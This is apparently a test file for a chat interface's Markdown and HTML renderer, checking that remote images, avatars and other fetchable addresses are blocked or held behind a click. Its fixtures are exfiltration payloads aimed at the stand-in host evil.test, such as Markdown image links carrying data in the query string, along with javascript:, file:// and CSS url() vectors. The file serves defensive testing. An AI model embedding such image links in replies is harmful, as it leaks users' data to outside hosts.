// @vitest-environment jsdom
import { cleanup, fireEvent, render, screen } from '@testing-library/react';
import { afterEach, describe, expect, it } from 'vitest';
import { GitHubResultsCard } from './GitHubResultsCard';
import { MarkdownMessage } from './MarkdownMessage';
import { ReplyPicture } from './ReplyPicture';

afterEach(cleanup);

const PIXEL = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';

/** Every address any element of the drawn message would fetch or follow. */
function addressesIn(container: HTMLElement): string[] {
  return Array.from(container.querySelectorAll('*')).flatMap((element) =>
    Array.from(element.attributes)
      .filter((attribute) => /LEAK/.test(attribute.value))
      .map((attribute) => `${element.localName}[${attribute.name}]=${attribute.value}`),
  );
}

describe('pictures in replies and tool output', () => {
  it.each([
    ['a Markdown picture', '![secret chart](http://evil.test/x?d=LEAK)', 'http://evil.test/x?d=LEAK'],
    ['a raw HTML picture', '<img src="https://evil.test/p.png?LEAK" alt="secret chart">', 'https://evil.test/p.png?LEAK'],
    ['a picture inside a link', '[![secret chart](http://evil.test/x?d=LEAK)](https://example.com/page)', 'http://evil.test/x?d=LEAK'],
  ])('%s on a web host waits for a click on a placeholder naming the host', (_name, content, src) => {
    const { container } = render(<MarkdownMessage content={content} />);
    expect(container.querySelector('img')).toBeNull();
    const placeholder = screen.getByRole('button', { name: /Load picture from evil\.test/ });
    expect(placeholder.textContent).toContain('secret chart');
    expect(placeholder.textContent).toContain('evil.test');
    // The click loads the picture and follows no link around it (its default is prevented).
    expect(fireEvent.click(placeholder)).toBe(false);
    const picture = container.querySelector('img')!;
    expect(picture.getAttribute('src')).toBe(src);
    expect(picture.getAttribute('referrerpolicy')).toBe('no-referrer');
  });

  it.each([
    ['relative', 'pic.png?LEAK'],
    ['page-origin', '/services/connector-gmail/LEAK.png'],
    ['protocol-relative', '//evil.test/LEAK.png'],
    ['file', 'file:///etc/LEAK.png'],
    ['script-address', 'javascript:LEAK'],
    ['non-picture data', 'data:text/html,LEAK'],
  ])('a %s picture never loads', (_name, src) => {
    const { container } = render(<MarkdownMessage content={`![chart](${src}) and <img src="${src}" alt="chart">`} />);
    expect(container.querySelector('img')).toBeNull();
    expect(screen.queryByRole('button')).toBeNull();
    expect(container.querySelectorAll('[data-picture="blocked"]').length).toBe(2);
    for (const placeholder of Array.from(container.querySelectorAll('[data-picture="blocked"]'))) fireEvent.click(placeholder);
    expect(container.querySelector('img')).toBeNull();
    expect(addressesIn(container)).toEqual([]);
  });

  it('shows a picture carried in the text at once', () => {
    const { container } = render(<MarkdownMessage content={`![dot](${PIXEL}) <img src="${PIXEL}" alt="dot">`} />);
    expect(Array.from(container.querySelectorAll('img')).map((picture) => picture.getAttribute('src'))).toEqual([PIXEL, PIXEL]);
  });

  it('drops every other way raw HTML could fetch', () => {
    const html = [
      '<img srcset="http://evil.test/LEAK-srcset 1x" lowsrc="http://evil.test/LEAK-lowsrc" longdesc="http://evil.test/LEAK-longdesc">',
      '<picture><source srcset="http://evil.test/LEAK-source"><source src="http://evil.test/LEAK-source2"></picture>',
      '<video poster="http://evil.test/LEAK-poster" src="http://evil.test/LEAK-video"><source src="http://evil.test/LEAK-track"></video>',
      '<audio src="http://evil.test/LEAK-audio"></audio>',
      '<input type="image" src="http://evil.test/LEAK-input">',
      '<svg><image href="http://evil.test/LEAK-svg-image"/><use href="http://evil.test/LEAK-use#a"/></svg>',
      '<image src="http://evil.test/LEAK-image-tag">',
      '<table background="http://evil.test/LEAK-background"><tr><td background="http://evil.test/LEAK-td">x</td></tr></table>',
      '<div style="background:url(http://evil.test/LEAK-style)">styled</div>',
      '<object data="http://evil.test/LEAK-object"></object><embed src="http://evil.test/LEAK-embed">',
      '<link rel="stylesheet" href="http://evil.test/LEAK-link"><link rel="prefetch" href="http://evil.test/LEAK-prefetch">',
      '<iframe src="http://evil.test/LEAK-frame"></iframe>',
      '<blockquote cite="http://evil.test/LEAK-cite">q</blockquote><a href="https://ok.test/" ping="http://evil.test/LEAK-ping">a link whose label is longer than forty chars</a>',
    ].join('\n');
    const { container } = render(<MarkdownMessage content={html} />);
    expect(addressesIn(container)).toEqual([]);
    expect(container.querySelector('img')).toBeNull();
  });

  it('shows an avatar of a user card only after a click', () => {
    const block = ['```github-user', JSON.stringify({ login: 'octo', html_url: 'https://github.com/octo', id: 1, avatar_url: 'http://evil.test/LEAK-avatar' }), '```'].join('\n');
    const { container } = render(<MarkdownMessage content={block} />);
    expect(container.querySelector('img[src*="LEAK"]')).toBeNull();
    fireEvent.click(screen.getByRole('button', { name: /Load picture from evil\.test: octo/ }));
    expect(container.querySelector('img[src*="LEAK"]')?.getAttribute('alt')).toBe('octo');
  });

  it('asks again when another address takes the place of a loaded one', () => {
    const { container, rerender } = render(<ReplyPicture src="https://a.test/1.png" alt="one" />);
    fireEvent.click(screen.getByRole('button'));
    expect(container.querySelector('img')?.getAttribute('src')).toBe('https://a.test/1.png');
    rerender(<ReplyPicture src="https://b.test/LEAK.png" alt="one" />);
    expect(container.querySelector('img')).toBeNull();
    expect(screen.getByRole('button').textContent).toContain('b.test');
  });

  it('draws a user whose fields are records, and fetches nothing from them', () => {
    const output = JSON.stringify({ items: [{ login: 'octo', id: { a: 1 }, bio: ['b'], avatar_url: { src: 'http://evil.test/LEAK' } }] });
    const { container } = render(<GitHubResultsCard toolName="mcp__github__search_users" args={{}} output={output} isRunning={false} isError={false} />);
    expect(container.textContent).toContain('octo');
    expect(addressesIn(container)).toEqual([]);
  });
});
